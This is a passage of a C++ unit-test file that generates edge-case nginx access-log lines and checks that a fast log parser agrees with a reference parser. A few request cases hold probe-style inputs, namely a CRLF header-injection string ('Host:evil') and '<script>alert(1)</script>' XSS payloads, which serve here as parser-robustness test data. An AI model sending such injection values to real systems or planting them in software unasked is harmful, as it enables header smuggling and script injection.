        add_with(lines, "agent", &LineParts::agent, std::string(n, 'a'));
    for (size_t n : {REMOTE_USER_MAX - 1, REMOTE_USER_MAX, REMOTE_USER_MAX + 1}) {
        add_with(lines, "user", &LineParts::user, std::string(n, 'u'));
        add_with(lines, "user", &LineParts::user, std::string(n - 1, 'u') + " [");
    }
    for (size_t n : {REFERRER_MAX - 1, REFERRER_MAX, REFERRER_MAX + 1})
        add_with(lines, "referrer", &LineParts::referrer, std::string(n, 'r'));
    for (size_t n : {FORWARDED_FOR_MAX - 1, FORWARDED_FOR_MAX, FORWARDED_FOR_MAX + 1}) {
        add_with(lines, "tail", &LineParts::tail, " \"" + std::string(n, 'f') + "\"");
        add_with(lines, "tail", &LineParts::tail, " \"" + std::string(n, 'f'));
    }
    for (size_t n : {PROTOCOL_MAX - 1, PROTOCOL_MAX, PROTOCOL_MAX + 1}) {
        LineParts parts;
        parts.protocol = " HTTP/1." + std::string(n - 7, '1');
        add(lines, "protocol of " + std::to_string(n) + " bytes", parts);
    }
    for (size_t n : {IP_ADDRESS_MAX - 1, IP_ADDRESS_MAX, IP_ADDRESS_MAX + 1})
        add_with(lines, "ip", &LineParts::ip, std::string(n, '1'));
}

// 19-, 20- and 25-digit numbers, with and without leading zeros, around both maxima.
std::vector<std::string> edge_numbers()
{
    std::vector<std::string> numbers = {"0",
                                        "00",
                                        "404",
                                        "2147483646",
                                        "2147483647",
                                        "2147483648",
                                        "4294967296",
                                        "9223372036854775806",
                                        "9223372036854775807",
                                        "9223372036854775808",
                                        "9999999999999999999",
                                        "18446744073709551615",
                                        "18446744073709551616",
                                        "99999999999999999999",
                                        std::string(25, '9'),
                                        std::string(25, '0')};
    for (std::string_view value : {"404", "2147483646", "2147483648", "9223372036854775806", "9223372036854775808"})
        for (size_t digits : {size_t{19}, size_t{20}, size_t{25}})
            if (digits > value.size())
                numbers.push_back(std::string(digits - value.size(), '0') + std::string(value));
    return numbers;
}

void add_numbers(std::vector<EdgeLine>& lines)
{
    for (const std::string& n : edge_numbers()) {
        add_with(lines, "status", &LineParts::status, n);
        add_with(lines, "bytes", &LineParts::bytes, n);
        // Each part of the time, which then is out of nginx's shape and read the general way.
        add_with(lines, "day", &LineParts::time, n + "/Oct/2024:13:55:36");
        add_with(lines, "year", &LineParts::time, "10/Oct/" + n + ":13:55:36");
        add_with(lines, "hour", &LineParts::time, "10/Oct/2024:" + n + ":55:36");
        add_with(lines, "minute", &LineParts::time, "10/Oct/2024:13:" + n + ":36");
        add_with(lines, "second", &LineParts::time, "10/Oct/2024:13:55:" + n);
    }
}

void add_zones(std::vector<EdgeLine>& lines)
{
    for (const char* zone : {"",        " ",       " +0000",  " -0000",  " +2359",  " -2359",  " +2400",  " +0060",
                             " +12345", " +123",   " +1234x", " +12a4",  " 0100",   "+0100",   "  +0100", " \t+0100",
                             " +0100 ", " ++0100", " -0930",  " +0100]", " [+0100", " \"+0100"})
        add_with(lines, "zone", &LineParts::zone, zone);
}

// The time in nginx's exact shape and every one-byte step away from it: each byte
// replaced, removed, or followed by a digit.
void add_time_shapes(std::vector<EdgeLine>& lines)
{
    const std::string usual = LineParts{}.time;
    static const char replacements[] = {'0', '9', '/', ':', 'x', ' ', ']', '"', '['};
    for (size_t i = 0; i < usual.size(); i++) {
        for (char c : replacements) {
            std::string time = usual;
            time[i] = c;
            add_with(lines, "time", &LineParts::time, time);
        }
        add_with(lines, "time", &LineParts::time, usual.substr(0, i) + usual.substr(i + 1));
        add_with(lines, "time", &LineParts::time, usual.substr(0, i + 1) + "7" + usual.substr(i + 1));
    }
    for (const char* time :
         {"10/Oct/2024:13:55:361", "10/Oct/2024:13:55:3", "10/Sept/2024:13:55:36", "10/Okt/2024:13:55:36",
          "1/Oct/2024:13:55:36", "10/Oct/2024", "10/Oct/2024:13:55:36:00", "10-Oct-2024 13:55:36"})
        add_with(lines, "time", &LineParts::time, time);
}

void add_requests(std::vector<EdgeLine>& lines)
{
    static const struct {
        const char* method;
        const char* target;
        const char* protocol;
    } requests[] = {
        {"GET", "/only", ""},
        {"GET", "/0123456789abcdefghij", ""},
        {"GET", "/0123456789abcdefghijklmnopqrstuvwxyz0123456789", ""},
        {"GET", " /x", "   FOO/1.0"},
        {"GET", "/x", " HTTP/2.0 "},
        {"GET", "/x", " HTTP/1.1 extra"},
        {"GET", "/x", " HTTP/1.1\\x0D\\x0AHost:evil"},
        {"GET", "/?q=<script>", " alert(1) HTTP/1.1"},
        {"GET", "/", " <script>alert(1)</script>"},
        {"GET", "/index.php?id[]=1", " HTTP/1.1"},
        {"GET", "/0123456789abcde[0123456789abcdef[", " HTTP/1.1"},
        {"GET", "/x", " HTTP/1.1\t"},
        {"GET", "/x", " HTTP/1.0"},
        {"GET", "/x", " HTTP/2.0"},
        {"GET", "/x", " HTTP/1.10"},
        {"GET", "/x", " HTTP/1.1x"},
        {"GET", "/x", " HTTP/1.1<"},
        {"GET", "/x", " http/1.1"},
        {"GET", "/x", " HTTP/3"},
        {"GET", "/x", " HTTP/1.1 "},
        {"GET", "", ""},
        {"GET", "", " "},
        {"GET", "/x", "\tHTTP/1.1"},
        {"GET", "/x", " \tHTTP/1.1"},
        {"GET", "/x\t", " HTTP/1.1"},
        {"GET", "\t/x", " HTTP/1.1"},
        {"GET", "\t \t/x", " HTTP/1.1"},
        {"GET", "\t", " HTTP/1.1"},
        {"GET", "\t", ""},
        {"GET", "/a b  c", " HTTP/1.1"},
        {"GET", "/a b", ""},
        {"GET", "/a b", " FOO/1.0"},
        {"GET", "HTTP/1.1", ""},
        {"GET", "", "HTTP/1.1"},
        {"GET", "/x", " HTTP/1."},
        {"GET", "/x", " HTTP/"},
        {"GET", "/x", " HTTP/.1"},
        {"GET", "/x", " HTTP/1.1.1"},
        {"GET", "/x", " HTTP/12345678901234567890"},
        {"GET", "/x", " HTTP/1.1  "},
        {"GET", "/x", " HTTP/1.1\"junk"},
        {"GET", "/0123456789abcdef 0123456789abcdef 0123456789abcdef", " HTTP/1.1"},
        {"GET", "/x", " HTTP/1.1 HTTP/1.1"},
        {"MKCALENDAR", "", ""},
        {"GET\t/x", "", ""},
        {"MKCALENDAR", "/cal/", " HTTP/1.1"},
        {"PROPFINDXYZ", "/", " HTTP/1.1"},
        {"G3T", "/", " HTTP/1.1"},
        {"", "/", " HTTP/1.1"},
        {"\\x16\\x03\\x01", "", ""},
        {"-", "", ""},
    };
    for (const auto& r : requests) {
        LineParts parts;
        parts.method = r.method;
        parts.target = r.target;
        parts.protocol = r.protocol;
        add(lines, std::string("request \"") + r.method + " " + r.target + r.protocol + "\"", parts);
    }
    for (const char* request : {"GET", "", "-", "GET /x HTTP/1.1 ", " GET / HTTP/1.1", "GET  ", "MKCALENDAR",
                                "PROPFINDXYZ", "GET\t", "HTTP/1.1", "GET /x HTTP/1.1"}) {
        std::string line =
            "1.2.3.4 - - [10/Oct/2024:13:55:36 +0000] \"" + std::string(request) + "\" 400 0 \"-\" \"-\"\n";
        lines.push_back({std::string("whole request \"") + request + "\"", line});
    }
}

// What follows the agent: nothing, the forwarded-for field of the main format, other
// fields before and after it, and fields cut short.
void add_tails(std::vector<EdgeLine>& lines)
{
    static const std::string tails[] = {
        "",
        " ",
        " \"\"",
        " \"-\"",
        " \"1.2.3.4, 5.6.7.8\"",
        " \"1.2.3.4\" 0.004",
        " 0.004",
        " 0.004 \"1.2\"",
        "\"1.2.3.4\"",
        " \"",
        " \"1.2",
        " \"a\" \"b\"",
        "\t\"x\"",
        " \"x\"\r",
        " \"" + std::string(40, 'f') + "\" \"" + std::string(40, 'g') + "\"",
    };
    for (const std::string& tail : tails) {
        LineParts parts;
        parts.tail = tail;
        add(lines, "tail \"" + tail + "\"", parts);
    }
    // An agent that is never closed leaves no tail at all.
    LineParts unclosed;
    unclosed.tail = "";
    std::string line = unclosed.line();
    line.erase(line.size() - 2, 1);
    lines.push_back({"agent without its closing quote", line});
}

void add_users(std::vector<EdgeLine>& lines)
{
    static const struct {
        const char* ident;
        const char* user;
    } users[] = {
        {"-", "bob smith"}, {"-", "x] [y"}, {"-", "- -"}, {"ident", "frank"}, {"ident", "bob smith"},
        {"-", "["},         {"-", "a\"b"},  {"--", "-"},  {"-x", "-"},        {"185.234.216.24 -", "-"},
        {"-", "[a [b [c"},  {"", "-"},      {"\t-", "-"}, {"-\t", "-"},
    };
    for (const auto& u : users) {
        LineParts parts;
        parts.ident = u.ident;
        parts.user = u.user;
        add(lines, std::string("ident \"") + u.ident + "\" user \"" + u.user + "\"", parts);
    }
}

std::vector<EdgeLine> edge_lines()
{
    std::vector<EdgeLine> lines;
    add(lines, "usual line", LineParts{});
    add_delimiters(lines);
    add_lengths(lines);
    add_numbers(lines);
    add_zones(lines);
    add_time_shapes(lines);
    add_requests(lines);
    add_tails(lines);
    add_users(lines);
    for (const ParseCase& c : parse_cases)
        lines.push_back({c.name, c.line});
    // Every prefix of a usual line: each check meets the end of the text.
    const std::string usual = LineParts{}.line();
    for (size_t n = 0; n < usual.size(); n++)
        lines.push_back({"prefix of " + std::to_string(n) + " bytes", usual.substr(0, n)});
    return lines;
}

TEST(ParseLineFields, AgreesWithTheReferenceParserOnTheFastPathsEdges)
{
    for (const EdgeLine& e : edge_lines()) {
        ParsedLine fast{};
        ParsedLine plain{};
        ParseOutcome fast_outcome = parse_line_fields(e.line, fast);
        ParseOutcome plain_outcome = reference_parse_line(e.line, plain);
        ASSERT_EQ(fast_outcome, plain_outcome) << e.name << "\n" << e.line;
        if (fast_outcome != PARSE_OK)
            continue;
        const char* field = first_difference(e.line, fast, plain);
        EXPECT_EQ(field, nullptr) << field << " differs in " << e.name << "\n" << e.line;
    }
}

TEST(TextHelpers, BehaveAsTheParserNeeds)
{
    char buffer[8];
    EXPECT_EQ(copy_until_space(buffer, "abc def", sizeof buffer), 3u);
    EXPECT_STREQ(buffer, "abc");
    EXPECT_EQ(copy_until_space(buffer, "a\tb c", sizeof buffer), 3u) << "a tab does not end the copy";
    EXPECT_EQ(copy_until_space(buffer, "abcdefghijk", sizeof buffer), 7u);
    EXPECT_STREQ(buffer, "abcdefg");
    EXPECT_EQ(skip_spaces(" \t x "), "x ");
    EXPECT_EQ(skip_spaces("   "), "");
    EXPECT_TRUE(starts_with("--status=1", "--"));
    EXPECT_FALSE(starts_with("-", "--"));
    EXPECT_EQ(month_name_to_number("Dec"), 12);
    EXPECT_EQ(month_name_to_number("Decxyz"), 12);
    EXPECT_EQ(month_name_to_number("dec"), 1) << "month names are case-sensitive";
    EXPECT_EQ(month_name_to_number("De"), 1);
}

TEST(MakeEntry, ViewsPointIntoTheLine)
{
    std::string line = "10.0.0.1 - - [10/Oct/2024:13:55:36 -0500] \"POST /login HTTP/1.1\" 302 9 \"-\" \"bot\"\n";
    ParsedLine fields;
    ASSERT_EQ(parse_line_fields(line, fields), PARSE_OK);
    LogEntry e;
    make_entry(fields, "x.log", "2024-01-01 00:00:00", e);
    EXPECT_EQ(e.ip_address, "10.0.0.1");
    EXPECT_STREQ(e.method, "POST");
    EXPECT_EQ(e.url_path, "/login");
    EXPECT_EQ(e.user_agent, "bot");
    EXPECT_EQ(e.time.utc_offset_minutes, -300);
    EXPECT_EQ(e.url_path.data(), line.data() + line.find("/login")) << "nothing is copied per line";
    EXPECT_STREQ(e.source_file, "x.log");
}

}  // namespace
